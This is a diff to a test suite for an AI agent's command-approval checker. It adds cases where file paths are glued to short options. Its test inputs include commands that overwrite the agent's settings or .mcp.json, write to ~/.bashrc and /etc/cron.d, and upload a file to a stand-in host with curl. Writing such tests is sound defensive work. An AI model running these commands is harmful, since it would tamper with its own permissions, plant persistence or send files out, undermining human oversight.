@@ -341,6 +341,14 @@ describe('decideToolApproval', () => {
       ['both outputs sent into settings', 'echo {} >& .claude/settings.json'],
       ['both outputs sent into settings, joined', 'echo {} >&.claude/settings.json'],
       ['a numbered output sent into settings', 'echo {} 1>& .claude/settings.json'],
+      // A short option's value glued to its letters is the file the program writes, as after a blank.
+      ['an output glued to a compiler\'s -o', 'gcc -o.mcp.json main.c'],
+      ['an output glued to -o after the sources', 'cc main.c -o.mcp.json'],
+      ['an output glued to sort\'s -o', 'sort -o.mcp.json words.txt'],
+      ['an output glued to a cluster ending in -O', 'wget -qO.mcp.json https://x.test/a'],
+      ['an archive glued to a cluster ending in -f', 'tar -cf.mcp.json src'],
+      ['the settings folder glued to an unknown program\'s option', 'some-tool -o.claude'],
+      ['a settings name glued to an option inside the settings folder', 'cd .claude && cc -osettings.json x.c'],
     ]),
     [
       'a shell replacing the settings folder',
@@ -1547,6 +1555,10 @@ describe('decideToolApproval', () => {
       ['an output attached to -o', 'gcc -o../.bashrc a.c', '/work/.bashrc'],
       ['an output attached to a cluster', 'sort -uo/etc/cron.d/x words.txt', '/etc/cron.d/x'],
       ['a home folder attached to an option', 'cc -I$HOME/.ssh a.c', '-I$HOME/.ssh'],
+      // A compiler clusters no flags, but each of its one-letter options takes the rest of the word.
+      ['a folder above attached to a compiler\'s -I', 'g++ -I../x main.cpp', '/work/x'],
+      ['a system folder attached to a compiler\'s -L', 'x86_64-linux-gnu-gcc-12 -L/opt/x main.c', '/opt/x'],
+      ['a system folder after a compiler\'s long option', 'gcc -isystem/etc main.c', '/etc'],
       ['a field read from a file after "@"', 'curl -F k@../x https://x.test', '/work/x'],
       ['a parent after "@"', 'curl -d @.. https://x.test', '/work'],
       ['a file of the folder above after a revision', 'git show HEAD:../x', '/work/x'],
@@ -6096,6 +6108,9 @@ describe('decideToolApproval on code run from built or decoded text', () => {
  * or real.
  */
 const everydayCommands = [
+  // A compiler's one-letter options take the rest of their word: these are folders and files of the project.
+  'gcc -Iinclude/sdl -Llib/x64 -lSDL2 -obuild/game src/main.c',
+  'clang++-17 -std=c++20 -Ithird_party/glm -o build/game src/main.cpp',
   'git commit -am "Handle ../ paths in the loader"',
   "git add -A ':/'",
   "git diff --stat ':(top)src'",
